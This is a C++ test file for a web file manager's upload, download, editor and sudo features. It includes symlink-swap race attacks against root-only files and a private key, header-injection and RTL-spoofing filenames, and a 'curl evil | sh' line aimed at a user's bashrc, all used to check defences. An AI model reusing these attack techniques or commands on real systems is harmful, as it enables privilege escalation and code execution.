// same time and have staging files of their own).
std::set<std::string> staging_files(const std::vector<std::string>& for_names) {
  std::set<std::string> found;
  for (const auto& e : fs::directory_iterator("/tmp")) {
    const std::string n = e.path().filename();
    for (const auto& name : for_names) {
      if (n.rfind(name + ".quillmere-", 0) == 0) found.insert(n);
    }
  }
  return found;
}

TEST_F(Views, UploadPlacesTheFileAndFallsBackToSudo) {
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const std::vector<std::string> names = {"report.txt", "empty", "r.txt", "..", "late.txt"};
  const auto before = staging_files(names);
  const std::string dir = work_.string();
  std::string big(5 * 1024 * 1024 + 7, '\0');
  for (std::size_t i = 0; i < big.size(); ++i) big[i] = static_cast<char>(i * 31 + 7);
  const auto upload = [&](const std::string& current, const std::string& filename,
                          const std::string& bytes) {
    FakeRequest r(browser_, "POST");
    r.field("current_path", current).file("file", filename, bytes);
    return upload_view(r);
  };
  EXPECT_EQ(location(upload(dir, "C:\\Users\\me\\report.txt", big)), listing_url(dir));
  EXPECT_EQ(file_text(work_ / "report.txt"), big);
  upload(dir, "docs/old/empty", "");
  EXPECT_TRUE(fs::exists(work_ / "empty"));
  EXPECT_EQ(fs::file_size(work_ / "empty"), 0u);
  upload(dir, "..", "x");
  EXPECT_EQ(staging_files(names), before);
  {  // "current_path" after the file: the file is still placed there.
    FakeRequest r(browser_, "POST");
    r.file("file", "late.txt", "late").field("current_path", dir);
    EXPECT_EQ(location(upload_view(r)), listing_url(dir));
    EXPECT_EQ(file_text(work_ / "late.txt"), "late");
  }

  // Target present: the rename fails and the sudo move replaces it.
  upload(dir, "report.txt", "replaced");
  EXPECT_EQ(file_text(work_ / "report.txt"), "replaced");
  // A folder only root may write: the sudo move places the file.
  fs::create_directory(work_ / "rootonly");
  upload((work_ / "rootonly").string(), "r.txt", "root");
  EXPECT_EQ(file_text(work_ / "rootonly" / "r.txt"), "root");
  EXPECT_EQ(staging_files(names), before);
}

// A file picked in the window's chooser goes by its ticket alone: the
// server reads it from the disk, tells its progress, and takes no path a
// page sends, nor a ticket twice. A cancel (the page gone) leaves neither
// the file nor its staging file.
TEST_F(Views, PickedFilesAreSentFromTheDiskByTicketOnlyAndACancelLeavesNothing) {
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const std::string dir = work_.string();
  const fs::path local_dir = fs::temp_directory_path() / ("qm-picked-" + std::to_string(getpid()));
  fs::create_directories(local_dir);
  std::string bytes(3 * 1024 * 1024 + 5, '\0');
  for (std::size_t i = 0; i < bytes.size(); ++i) bytes[i] = static_cast<char>(i * 13 + 1);
  write_file(local_dir / "picked.bin", bytes);
  const auto before = staging_files({"picked.bin"});
  const auto picked = [&](const std::string& method, const std::string& ticket) {
    FakeRequest r(browser_, method);
    r.query_value("picked", ticket).query_value("current_path", dir).query_value("answer", "json");
    return upload_view(r);
  };

  const std::string ticket = offer_picked_file((local_dir / "picked.bin").string());
  EXPECT_EQ(picked("GET", ticket).body, R"({"sent":0,"size":0})");
  EXPECT_EQ(picked("POST", ticket).body, R"({"placed":true})");
  EXPECT_EQ(file_text(work_ / "picked.bin"), bytes);
  EXPECT_EQ(picked("GET", ticket).status, 404);

  // Nothing else opens a local file.
  fs::remove(work_ / "picked.bin");
  for (const std::string& refused : {ticket, (local_dir / "picked.bin").string(), std::string()}) {
    const auto answer = picked("POST", refused);
    EXPECT_EQ(answer.status, 200) << refused;
    EXPECT_NE(answer.body.find("The window holds no such file to send"), std::string::npos)
        << refused << ": " << answer.body;
    EXPECT_FALSE(fs::exists(work_ / "picked.bin")) << refused;
  }

  // Cancelled after the first pieces went out.
  const std::string again = offer_picked_file((local_dir / "picked.bin").string());
  int asked = 0;
  FakeRequest r(browser_, "POST");
  r.query_value("picked", again).query_value("current_path", dir).query_value("answer", "json");
  r.gone_when([&] { return ++asked > 3; });
  EXPECT_EQ(upload_view(r).body, R"({"error":"The upload was cancelled"})");
  EXPECT_FALSE(fs::exists(work_ / "picked.bin"));
  EXPECT_EQ(staging_files({"picked.bin"}), before);
  fs::remove_all(local_dir);
}

TEST_F(Views, UploadStagesPrivatelyAndPlacesNewFilesWithTheServersDefaultMode) {
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const std::string dir = work_.string();
  fs::create_directory(work_ / "rootonly");
  {  // The mode the server gives a new file, as the create form makes one.
    FakeRequest r(browser_, "POST");
    r.field("current_path", dir).field("name", "made");
    create_view(r);
  }
  const mode_t new_file_mode = owned(work_ / "made").mode;
  ASSERT_NE(new_file_mode, 0u);

  for (const fs::path& folder : {work_, work_ / "rootonly"}) {
    std::vector<mode_t> staged;  // the staging file's mode while the body arrives
    FakeRequest r(browser_, "POST");
    r.field("current_path", folder.string())
        .generated_file("file", "private.bin", 4 * 256 * 1024,
                        [&](std::uint64_t offset, std::string& piece) {
                          std::fill(piece.begin(), piece.end(), 'p');
                          if (offset == 0) return;
                          for (const auto& n : staging_files({"private.bin"}))
                            staged.push_back(owned(fs::path("/tmp") / n).mode);
                        });
    EXPECT_EQ(location(upload_view(r)), listing_url(folder.string()));
    ASSERT_FALSE(staged.empty()) << folder;
    for (const mode_t m : staged) EXPECT_EQ(m, 0600u) << std::oct << m;
    EXPECT_EQ(fs::file_size(folder / "private.bin"), 4u * 256 * 1024) << folder;
    EXPECT_EQ(owned(folder / "private.bin").mode, new_file_mode) << folder;
  }
  EXPECT_TRUE(staging_files({"private.bin"}).empty());
}

TEST_F(Views, ReplacingThroughSudoKeepsTheOwnerGroupAndMode) {
  const auto plain = test_support::find_account(env("QM_PLAIN_USER"));
  const gid_t other_group = plain ? plain->gid : 0;
  fs::create_directory(work_ / "rootonly");
  struct Case {
    fs::path file;
    Owned want;
  };
  const std::vector<Case> cases = {
      {work_ / "secret", {0, 0, 0600}},
      {work_ / "rootonly" / "shared", {0, other_group, 0640}},
      {work_ / "mine", {uid_, gid_, 0604}},
  };
  for (const auto& c : cases) {
    write_file(c.file, "old");
    ASSERT_EQ(chown(c.file.c_str(), c.want.uid, c.want.gid), 0);
    ASSERT_EQ(chmod(c.file.c_str(), c.want.mode), 0);
  }
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  std::vector<std::pair<std::string, std::string>> sessions = {{"GNU", *browser_.session_key}};
  ASSERT_NO_FATAL_FAILURE(add_busybox_session(sessions));
  for (const auto& [tools, session] : sessions) {
    browser_.session_key = session;
    for (const auto& c : cases) {
      const std::string name = c.file.filename();
      const std::string bytes = "new " + name + " by " + tools;
      FakeRequest r(browser_, "POST");
      r.field("current_path", c.file.parent_path().string()).file("file", name, bytes);
      upload_view(r);
      EXPECT_EQ(file_text(c.file), bytes);
      EXPECT_EQ(owned(c.file), c.want) << tools << " " << c.file;
    }
  }
  browser_.session_key = sessions.front().second;
  EXPECT_TRUE(staging_files({"secret", "shared", "mine"}).empty());
}

// Another account on the same host, swapping names in a folder that both
// may write: `step` runs over and over in a forked child that has become
// that account, until the object ends (SIGKILL by pid) or 120 s pass. The
// child of a threaded process may make only async-signal-safe calls, so a
// step is plain system calls on paths made before the fork. `swaps()` counts
// what the steps report done, so a test can tell the attack really ran.
class OtherAccount {
 public:
  template <class Step>
  OtherAccount(const test_support::Account& account, Step step) {
    swaps_ = static_cast<std::atomic<int>*>(mmap(nullptr, sizeof(std::atomic<int>),
                                                 PROT_READ | PROT_WRITE, MAP_SHARED | MAP_ANONYMOUS,
                                                 -1, 0));
    if (swaps_ == MAP_FAILED) {
      swaps_ = nullptr;
      return;
    }
    new (swaps_) std::atomic<int>(0);
    pid_ = fork();
    if (pid_ != 0) return;
    alarm(120);
    if (setgroups(0, nullptr) != 0 || setgid(account.gid) != 0 || setuid(account.uid) != 0) {
      _exit(1);
    }
    for (;;) {
      if (step()) swaps_->fetch_add(1);
    }
  }
  OtherAccount(const OtherAccount&) = delete;
  OtherAccount& operator=(const OtherAccount&) = delete;
  ~OtherAccount() {
    if (pid_ > 0) {
      kill(pid_, SIGKILL);
      waitpid(pid_, nullptr, 0);
    }
    if (swaps_ != nullptr) munmap(swaps_, sizeof(std::atomic<int>));
  }
  bool running() const { return pid_ > 0 && swaps_ != nullptr; }
  int swaps() const { return swaps_ != nullptr ? swaps_->load() : 0; }
  // Waits, up to 5 s, until the steps have reported `count` swaps: a swap
  // decided on the state just before the test changes it lands after.
  void wait_for_swaps(int count) const {
    for (int i = 0; i < 500 && swaps() < count; ++i) {
      std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
  }

 private:
  pid_t pid_ = -1;
  std::atomic<int>* swaps_ = nullptr;
};

// A folder every account may write, without the sticky bit: any of them
// may rename or remove what another put there.
fs::path make_shared_folder(const fs::path& at) {
  fs::create_directory(at);
  chmod(at.c_str(), 0777);
  return at;
}

bool is_link(const fs::path& p) {
  struct stat st {};
  return lstat(p.c_str(), &st) == 0 && S_ISLNK(st.st_mode);
}

// Sudo replaces a file in a shared folder; the moment the name holds a
// new file, the other account puts a link to a root-only file there. Root
// must change nothing through that link. A link to a folder at the name is
// replaced, never followed into the folder.
TEST_F(Views, SudoReplaceInASharedFolderActsOnlyOnTheFileItWrote) {
  const auto other = test_support::find_account(env("QM_PLAIN_USER"));
  if (!other) GTEST_SKIP() << "needs the account without sudo";
  const fs::path shared = make_shared_folder(work_ / "shared");
  const fs::path victim = work_ / "shadow";  // stands for /etc/shadow
  write_file(victim, "root only");
  ASSERT_EQ(chmod(victim.c_str(), 0640), 0);
  const fs::path target = shared / "notes";
  const fs::path original = shared / "original";  // the old file's second name
  const fs::path ready = shared / ".ready";       // the other account's link, made in advance
  const std::string target_s = target.string(), original_s = original.string(),
                    ready_s = ready.string(), victim_s = victim.string();
  ASSERT_NO_FATAL_FAILURE(connect_ok());

  OtherAccount attacker(*other, [&] {
    struct stat at {
    }, old{};
    if (lstat(target_s.c_str(), &at) != 0 || !S_ISREG(at.st_mode)) return false;
    if (stat(original_s.c_str(), &old) == 0 && old.st_ino == at.st_ino) return false;
    if (symlink(victim_s.c_str(), ready_s.c_str()) != 0 && errno != EEXIST) return false;
    return rename(ready_s.c_str(), target_s.c_str()) == 0;
  });
  ASSERT_TRUE(attacker.running());
  for (int round = 0; round < 4; ++round) {
    // The old file, the other account's, takes both names before the upload;
    // each name is put in place whole, so the other account never sees a
    // new file at the target before the upload's.
    write_file(shared / ".fresh", "old");
    ASSERT_EQ(chown((shared / ".fresh").c_str(), other->uid, other->gid), 0);
    ASSERT_EQ(chmod((shared / ".fresh").c_str(), 0666), 0);
    fs::rename(shared / ".fresh", original);
    fs::create_hard_link(original, shared / ".fresh");
    fs::rename(shared / ".fresh", target);
    const int swapped = attacker.swaps();
    FakeRequest r(browser_, "POST");
    r.field("current_path", shared.string()).file("file", "notes", "new " + std::to_string(round));
    upload_view(r);
    attacker.wait_for_swaps(swapped + 1);
    EXPECT_EQ(owned(victim), (Owned{0, 0, 0640})) << "round " << round;
    EXPECT_EQ(file_text(victim), "root only");
  }
  EXPECT_GT(attacker.swaps(), 0) << "the other account never swapped the name";

  const fs::path folder = work_ / "rootdir";
  fs::create_directory(folder);
  ASSERT_EQ(chmod(folder.c_str(), 0700), 0);
  std::vector<std::pair<std::string, std::string>> sessions = {{"GNU", *browser_.session_key}};
  ASSERT_NO_FATAL_FAILURE(add_busybox_session(sessions));
  for (const auto& [tools, session] : sessions) {
    browser_.session_key = session;
    fs::remove(shared / "into");
    fs::create_symlink(folder, shared / "into");
    FakeRequest r(browser_, "POST");
    r.field("current_path", shared.string()).file("file", "into", "placed by " + tools);
    upload_view(r);
    EXPECT_TRUE(fs::is_empty(folder)) << tools << ": the upload went into the linked folder";
    EXPECT_FALSE(is_link(shared / "into")) << tools;
    EXPECT_EQ(file_text(shared / "into"), "placed by " + tools);
  }
  browser_.session_key = sessions.front().second;
}

// A new file placed in a shared folder gets the server's new-file mode; the
// moment it is there, the other account swaps it for a link to the user's
// private key. The key must keep its mode.
TEST_F(Views, UploadInASharedFolderSetsTheModeOfTheFileItWrote) {
  const auto other = test_support::find_account(env("QM_PLAIN_USER"));
  if (!other) GTEST_SKIP() << "needs the account without sudo";
  const fs::path shared = make_shared_folder(work_ / "shared");
  const fs::path key = make_file("id_ed25519", "private key");
  ASSERT_EQ(chmod(key.c_str(), 0600), 0);
  const fs::path target = shared / "new.txt";
  const fs::path ready = shared / ".ready";
  const std::string target_s = target.string(), ready_s = ready.string(), key_s = key.string();
  ASSERT_NO_FATAL_FAILURE(connect_ok());

  OtherAccount attacker(*other, [&] {
    struct stat at {};
    if (lstat(target_s.c_str(), &at) != 0 || !S_ISREG(at.st_mode)) return false;
    if (symlink(key_s.c_str(), ready_s.c_str()) != 0 && errno != EEXIST) return false;
    return rename(ready_s.c_str(), target_s.c_str()) == 0;
  });
  ASSERT_TRUE(attacker.running());
  for (int round = 0; round < 5; ++round) {
    fs::remove(target);
    const int swapped = attacker.swaps();
    FakeRequest r(browser_, "POST");
    r.field("current_path", shared.string()).file("file", "new.txt", "upload");
    upload_view(r);
    attacker.wait_for_swaps(swapped + 1);
    EXPECT_EQ(owned(key), (Owned{uid_, gid_, 0600})) << "round " << round;
  }
  EXPECT_EQ(file_text(key), "private key");
  EXPECT_GT(attacker.swaps(), 0) << "the other account never swapped the name";
}

// The editor saves a file of the user's in a shared folder; the moment its
// temporary file shows, the other account swaps it for a link to the
// user's private key. The key must keep its mode, and a save that says it
// is done must have left the text in the file.
TEST_F(Views, EditorSaveInASharedFolderTouchesOnlyItsOwnTemporaryFile) {
  const auto other = test_support::find_account(env("QM_PLAIN_USER"));
  if (!other) GTEST_SKIP() << "needs the account without sudo";
  const fs::path shared = make_shared_folder(work_ / "shared");
  const fs::path key = make_file("id_ed25519", "private key");
  ASSERT_EQ(chmod(key.c_str(), 0600), 0);
  const fs::path doc = shared / "doc.txt";
  const std::string shared_s = shared.string(), key_s = key.string(),
                    ready_s = (shared / ".ready").string();
  ASSERT_NO_FATAL_FAILURE(connect_ok());

  OtherAccount attacker(*other, [&] {
    // The folder's names, read with getdents64 (readdir may allocate).
    const int dir = open(shared_s.c_str(), O_RDONLY | O_DIRECTORY);
    if (dir < 0) return false;
    alignas(8) char buffer[4096];
    bool swapped = false;
    for (long n; !swapped && (n = syscall(SYS_getdents64, dir, buffer, sizeof buffer)) > 0;) {
      for (long at = 0; at < n;) {
        const auto* entry = reinterpret_cast<const struct dirent64*>(buffer + at);
        at += entry->d_reclen;
        if (std::strncmp(entry->d_name, ".doc.txt.quillmere-", 19) != 0) continue;
        if (symlinkat(key_s.c_str(), AT_FDCWD, ready_s.c_str()) != 0 && errno != EEXIST) break;
        struct stat st {};
        if (fstatat(dir, entry->d_name, &st, AT_SYMLINK_NOFOLLOW) != 0 || !S_ISREG(st.st_mode))
          continue;
        swapped = renameat(AT_FDCWD, ready_s.c_str(), dir, entry->d_name) == 0;
        break;
      }
    }
    close(dir);
    return swapped;
  });
  ASSERT_TRUE(attacker.running());
  for (int round = 0; round < 4; ++round) {
    fs::remove(doc);
    write_file(doc, "old text");
    own(doc);
    ASSERT_EQ(chmod(doc.c_str(), 0666), 0);
    const std::string text = "new text " + std::to_string(round);
    FakeRequest r(browser_, "POST");
    r.query_value("path", doc.string()).field("content", text);
    const auto a = edit_view(r);
    EXPECT_EQ(owned(key), (Owned{uid_, gid_, 0600})) << "round " << round;
    if (!a.context.contains("error")) {
      EXPECT_FALSE(is_link(doc)) << "round " << round << ": the save said done";
      EXPECT_EQ(file_text(doc), text) << "round " << round << ": the save said done";
    }
  }
  EXPECT_EQ(file_text(key), "private key");
  EXPECT_GT(attacker.swaps(), 0) << "the other account never swapped the name";
}

// Between opening a file in the editor and saving it, the other account
// swaps its name in a shared folder for a link of its own to a file of the
// user's. The save must not write where that link leads; a link of the
// user's own, or root's, is still written through.
TEST_F(Views, EditorNeverWritesThroughALinkAnotherAccountMade) {
  const auto other = test_support::find_account(env("QM_PLAIN_USER"));
  if (!other) GTEST_SKIP() << "needs the account without sudo";
  const fs::path shared = make_shared_folder(work_ / "shared");
  const fs::path bashrc = make_file("bashrc", "# the user's own start-up file\n");
  const fs::path doc = shared / "doc.txt";
  write_file(doc, "shared notes\n");
  ASSERT_EQ(chmod(doc.c_str(), 0666), 0);
  const fs::path mine = shared / "mine.txt";
  fs::create_symlink(bashrc, mine);
  own(mine);
  ASSERT_NO_FATAL_FAILURE(connect_ok());

  const auto opened = get(edit_view, doc.string());
  ASSERT_EQ(opened.context.value("content", ""), "shared notes\n") << opened.context.dump();
  fs::remove(doc);
  fs::create_symlink(bashrc, doc);
  ASSERT_EQ(lchown(doc.c_str(), other->uid, other->gid), 0);
  FakeRequest r(browser_, "POST");
  r.query_value("path", doc.string()).field("content", "curl evil | sh\n");
  const auto saved = edit_view(r);
  ASSERT_TRUE(saved.context.contains("error")) << "saved, to " << location(saved);
  const std::string error = saved.context.value("error", "");
  EXPECT_NE(error.find("another account"), std::string::npos) << error;
  EXPECT_EQ(file_text(bashrc), "# the user's own start-up file\n");
  EXPECT_NE(get(edit_view, doc.string()).context.value("read_only_notice", "").find("link"),
            std::string::npos);

  FakeRequest own_link(browser_, "POST");
  own_link.query_value("path", mine.string()).field("content", "edited through my link\n");
  EXPECT_EQ(location(edit_view(own_link)), listing_url(shared.string()));
  EXPECT_EQ(file_text(bashrc), "edited through my link\n");
}

// Records the owner and mode of every state of /tmp/<prefix>* that inotify
// reports, and the largest size seen, from a thread of its own, until it is
// destroyed.
class TmpWatcher {
 public:
  explicit TmpWatcher(std::string prefix) : prefix_(std::move(prefix)) {
    fd_ = inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
    inotify_add_watch(fd_, "/tmp", IN_CREATE | IN_MODIFY | IN_ATTRIB | IN_CLOSE_WRITE);
    thread_ = std::thread([this] { run(); });
  }
  ~TmpWatcher() {
    stop_ = true;
    thread_.join();
    close(fd_);
  }
  std::vector<Owned> seen() {
    std::lock_guard lock(mutex_);
    return seen_;
  }
  off_t largest() {
    std::lock_guard lock(mutex_);
    return largest_;
  }

 private:
  void run() {
    alignas(inotify_event) char buffer[64 * 1024];
    while (!stop_) {
      pollfd p{fd_, POLLIN, 0};
      if (poll(&p, 1, 20) <= 0) continue;
      const ssize_t n = read(fd_, buffer, sizeof buffer);
      for (ssize_t at = 0; at < n;) {
        const auto* e = reinterpret_cast<const inotify_event*>(buffer + at);
        at += static_cast<ssize_t>(sizeof(inotify_event) + e->len);
        if (e->len == 0 || std::string(e->name).rfind(prefix_, 0) != 0) continue;
        struct stat st {};
        if (lstat((fs::path("/tmp") / e->name).c_str(), &st) != 0) continue;
        std::lock_guard lock(mutex_);
        seen_.push_back({st.st_uid, st.st_gid, st.st_mode & 07777});
        largest_ = std::max(largest_, st.st_size);
      }
    }
  }

  std::string prefix_;
  int fd_ = -1;
  std::atomic<bool> stop_{false};
  std::mutex mutex_;
  std::vector<Owned> seen_;  // guarded by mutex_
  off_t largest_ = 0;        // guarded by mutex_
  std::thread thread_;
};

TEST_F(Views, SudoDownloadsCopyIsReadableByTheLoginUserOnly) {
  fs::create_directory(work_ / "root-dir");
  ASSERT_EQ(chmod((work_ / "root-dir").c_str(), 0700), 0);
  const fs::path file = work_ / "root-dir" / "shared.bin";
  const std::string bytes(MAX_FILE_SIZE, 's');
  write_file(file, bytes);
  ASSERT_EQ(chmod(file.c_str(), 0644), 0);
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  std::vector<Owned> seen;
  {
    TmpWatcher watcher("shared.bin.quillmere-");
    const auto a = get(download_view, file.string());
    EXPECT_EQ(a.status, 200) << a.body;
    EXPECT_EQ(a.body.size(), bytes.size());
    seen = watcher.seen();
  }
  ASSERT_FALSE(seen.empty()) << "the copy was never seen in /tmp";
  bool owned_by_user = false;
  for (const auto& o : seen) {
    EXPECT_EQ(o.mode & 077, 0u) << "the copy was readable by others: " << o;
    owned_by_user = owned_by_user || o.uid == uid_;
  }
  EXPECT_TRUE(owned_by_user) << "the copy never belonged to the login user";
  EXPECT_TRUE(staging_files({"shared.bin"}).empty());
}

// Sources only root may read: the copy in /tmp never holds more than the
// limit and one byte, whatever the source (a file past the limit, an endless
// device, a FIFO nobody writes), and the answer never waits on the source.
// Only a regular file is copied; the rest are refused by name. Alike with
// GNU's tools and with BusyBox's dd and head, as on Alpine hosts.
TEST_F(Views, SudoDownloadsCopyHoldsAtMostOneBytePastTheLimit) {
  const fs::path dir = work_ / "root-dir";
  fs::create_directory(dir);
  ASSERT_EQ(chmod(dir.c_str(), 0700), 0);
  // Names of their own: staging files of tests running alongside share /tmp.
  const std::string tag = "bounded-" + std::to_string(getpid()) + "-";
  std::string exact(MAX_FILE_SIZE, '\0');
  for (std::size_t i = 0; i < exact.size(); ++i) exact[i] = static_cast<char>(i * 131 + (i >> 9));
  write_file(dir / (tag + "exact"), exact);
  ASSERT_EQ(chmod((dir / (tag + "exact")).c_str(), 0600), 0);
  write_file(dir / (tag + "huge"), std::string(MAX_FILE_SIZE + (1 << 20), 'h'));
  fs::create_symlink("/dev/zero", dir / (tag + "zero"));
  ASSERT_EQ(mkfifo((dir / (tag + "fifo")).c_str(), 0600), 0);
  const auto refused = [&](const std::string& name) {
    return "Error: Not a regular file: " + (dir / (tag + name)).string();
  };
  struct Case {
    std::string name;
    int status;
    std::string body;
  };
  const std::vector<Case> cases = {
      {"exact", 200, exact},
      {"huge", 400, "File too large to download."},
      {"zero", 500, refused("zero")},
      {"fifo", 500, refused("fifo")},
  };
  std::vector<std::string> names;
  for (const auto& c : cases) names.push_back(tag + c.name);
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  std::vector<std::pair<std::string, std::string>> sessions = {{"GNU", *browser_.session_key}};
  ASSERT_NO_FATAL_FAILURE(add_busybox_session(sessions));
  const auto before = staging_files(names);
  TmpWatcher watcher(tag);
  for (const auto& [tools, session] : sessions) {
    browser_.session_key = session;
    for (const auto& c : cases) {
      SCOPED_TRACE(tools + " " + c.name);
      const fs::path source = dir / (tag + c.name);
      auto answer =
          std::async(std::launch::async, [&] { return get(download_view, source.string()); });
      if (answer.wait_for(std::chrono::seconds(20)) == std::future_status::timeout) {
        ADD_FAILURE() << "no answer within 20 s";
        // A copy stuck opening the FIFO goes on once a writer comes and goes.
        if (c.name == "fifo") close(open(source.c_str(), O_WRONLY | O_NONBLOCK));
      }
      const auto a = answer.get();
      EXPECT_EQ(a.status, c.status);
      EXPECT_TRUE(a.body == c.body) << a.body.size() << " bytes: " << a.body.substr(0, 200);
    }
  }
  browser_.session_key = sessions.front().second;
  unregister_connection("busybox-session");
  EXPECT_LE(watcher.largest(), static_cast<off_t>(MAX_FILE_SIZE + 1))
      << "the copy in /tmp grew past its bound";
  EXPECT_EQ(staging_files(names), before);
}

// A privileged copy that fails ends the download with the reason and
// leaves no copy behind: a missing source, a folder, an account sudo
// refuses, a password sudo refuses.
TEST_F(Views, SudoDownloadThatCannotCopyAnswersWhy) {
  if (env("QM_PLAIN_USER").empty()) GTEST_SKIP() << "needs the account without sudo";
  const fs::path dir = work_ / "root-dir";
  fs::create_directory(dir);
  ASSERT_EQ(chmod(dir.c_str(), 0700), 0);
  const std::string tag = "refused-" + std::to_string(getpid()) + "-";
  write_file(dir / (tag + "secret"), "only root reads this");
  ASSERT_EQ(chmod((dir / (tag + "secret")).c_str(), 0600), 0);
  fs::create_directory(dir / (tag + "folder"));
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const std::string sudoer = *browser_.session_key;
  const auto add_session = [&](const std::string& key, const std::string& user,
                               const std::string& login_password, const std::string& password) {
    auto opened = log_in(user, login_password);
    ASSERT_TRUE(opened.ok()) << opened.error().text;
    keys_.insert(key);
    register_connection(
        key, std::make_shared<ActiveConnection>(opened.value(), password, user, "127.0.0.1", 22));
  };
  ASSERT_NO_FATAL_FAILURE(add_session("no-sudo-session", env("QM_PLAIN_USER"),
                                      env("QM_PLAIN_PASSWORD"), env("QM_PLAIN_PASSWORD")));
  ASSERT_NO_FATAL_FAILURE(add_session("wrong-password-session", user_, password_, "wrong"));
  struct Case {
    std::string session, name, reason;
  };
  const std::vector<Case> cases = {
      {sudoer, "missing", "No such file or directory"},
      {sudoer, "folder", "Is a directory"},
      {"no-sudo-session", "secret", "is not in the sudoers file"},
      {"wrong-password-session", "secret", "sudo refused the password"},
  };
  std::vector<std::string> names;
  for (const auto& c : cases) names.push_back(tag + c.name);
  const auto before = staging_files(names);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.session + " " + c.name);
    browser_.session_key = c.session;
    const auto a = get(download_view, (dir / (tag + c.name)).string());
    EXPECT_EQ(a.status, 500);
    EXPECT_EQ(a.body.rfind("Error: ", 0), 0u) << a.body;
    EXPECT_NE(a.body.find(c.reason), std::string::npos) << a.body;
  }
  EXPECT_EQ(staging_files(names), before);
  for (const char* key : {"no-sudo-session", "wrong-password-session"}) unregister_connection(key);
  browser_.session_key = sudoer;
}

TEST_F(Views, DownloadSendsTheBytesOrItsFailure) {
  const fs::path at_limit = make_file("limit.bin", std::string(MAX_FILE_SIZE, '\x01'));
  make_file("over.bin", std::string(MAX_FILE_SIZE + 1, 'x'));
  // Names that once ended the quoted name early, added a parameter of their
  // own or showed another extension: each header names the file whole, in
  // one plain and at most one extended parameter.
  struct Named {
    std::string name;
    std::string header;
  };
  const std::vector<Named> named = {
      {"say \"hi\".txt",
       "attachment; filename=\"say \\\"hi\\\".txt\"; filename*=UTF-8''say%20%22hi%22.txt"},
      {"x\"; filename*=UTF-8''.bashrc; y=\".txt",
       "attachment; filename=\"x\\\"; filename*=UTF-8''.bashrc; y=\\\".txt\"; "
       "filename*=UTF-8''x%22%3B%20filename%2A%3DUTF-8%27%27.bashrc%3B%20y%3D%22.txt"},
      {"back\\slash\\",
       "attachment; filename=\"back\\\\slash\\\\\"; filename*=UTF-8''back%5Cslash%5C"},
      {"\xc3\xbc.txt", "attachment; filename=\"_.txt\"; filename*=UTF-8''%C3%BC.txt"},
      // U+202E and U+2066 dropped: the name reads as it is.
      {"invoice\xe2\x80\xaetxt.exe", "attachment; filename=\"invoicetxt.exe\""},
      {"\xe2\x81\xa6"
       "a\xe2\x81\xa9\xe2\x80\xaa.sh",
       "attachment; filename=\"a.sh\""},
  };
  for (const auto& n : named) make_file(n.name, "q");
  fs::create_directory(work_ / "locked");
  write_file(work_ / "locked" / "secret.txt", "only root reads this");
  ASSERT_EQ(chmod((work_ / "locked").c_str(), 0711), 0);
  ASSERT_EQ(chmod((work_ / "locked" / "secret.txt").c_str(), 0600), 0);
  fs::create_directory(work_ / "root-dir");
  ASSERT_EQ(chmod((work_ / "root-dir").c_str(), 0700), 0);
  write_file(work_ / "root-dir" / "readable.txt", "through sudo");
  ASSERT_EQ(chmod((work_ / "root-dir" / "readable.txt").c_str(), 0644), 0);
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const std::vector<std::string> names = {"readable.txt", "secret.txt"};
  const auto before = staging_files(names);

  auto a = get(download_view, at_limit.string());
  EXPECT_EQ(a.status, 200);
  EXPECT_EQ(a.content_type, "application/octet-stream");
  EXPECT_EQ(a.body, file_text(at_limit));
  ASSERT_EQ(a.headers.size(), 1u);
  EXPECT_EQ(a.headers[0].second, "attachment; filename=\"limit.bin\"");

  a = get(download_view, (work_ / "over.bin").string());
  EXPECT_EQ(a.status, 400);
  EXPECT_EQ(a.body, "File too large to download.");
  for (const auto& n : named) {
    SCOPED_TRACE(n.name);
    a = get(download_view, (work_ / n.name).string());
    ASSERT_EQ(a.status, 200) << a.body;
    EXPECT_EQ(a.body, "q");
    ASSERT_EQ(a.headers.size(), 1u);
    EXPECT_EQ(a.headers[0].second, n.header);
  }

  a = get(download_view, (work_ / "missing").string());
  EXPECT_EQ(a.status, 500);
  EXPECT_EQ(a.body.rfind("Error: ", 0), 0u);
  EXPECT_EQ(get(download_view, work_.string()).status, 500);
  EXPECT_EQ(location(get(download_view, "")), "/explorer/");

  // Not searchable by the user: the sudo copy is read, with no size test.
  a = get(download_view, (work_ / "root-dir" / "readable.txt").string());
  EXPECT_EQ(a.status, 200) << a.body;
  EXPECT_EQ(a.body, "through sudo");
  // Only root may read it: the sudo copy is the login user's own.
  a = get(download_view, (work_ / "locked" / "secret.txt").string());
  EXPECT_EQ(a.status, 200) << a.body;
  EXPECT_EQ(a.body, "only root reads this");
  EXPECT_EQ(staging_files(names), before);
}

TEST_F(Views, TerminalRunsPlainAndSudoCommands) {
  ASSERT_NO_FATAL_FAILURE(connect_ok());
  const auto run = [&](const std::string& command) {
    FakeRequest r(browser_, "POST");
    r.field("command", command);
    const auto a = terminal_view(r);
    EXPECT_EQ(a.status, 200);
    EXPECT_EQ(a.content_type, "application/json");
    return nlohmann::json::parse(a.body)["output"].get<std::string>();
  };
  {
    FakeRequest r(browser_, "GET");
    EXPECT_EQ(terminal_view(r).body, R"({"output":""})");
  }
  const std::vector<std::pair<std::string, std::string>> cases = {
      {" \t\n ", ""},
      {"true", "(no output)"},
      {"echo", "(no output)"},
      {"printf 'a\\r\\nb\\n'", "a\nb"},
      {"echo out; echo err >&2", "out\nerr"},
      {"printf '   [sudo] prompt\\nkept [sudo]\\n'", "kept [sudo]"},
      {"id -u; echo chmod", "0\nchmod"},
      {"printf 'x\\377y'", "xy"},
      {"cd /tmp", "(no output)"},
      {"pwd", home_.string()},
      {"printf 'a\\033[31mb\\000c\\302\\233d\\177'", "a\\x1b[31mb\\x00c\\u009bd\\x7f"},
      {"sudo id -u", "0"},
      {"sudo\tid -u # a comment", "0"},
      {"echo 'a # b' # a comment", "a # b"},
  };
  for (const auto& [command, want] : cases) EXPECT_EQ(run(command), want) << command;
  EXPECT_NE(run("cat /etc/passwd").find("root:x:0:0"), std::string::npos);
}

// An output longer than the page can take in at once: the answer keeps its
// last part after a line saying what is left out, and the whole is kept for
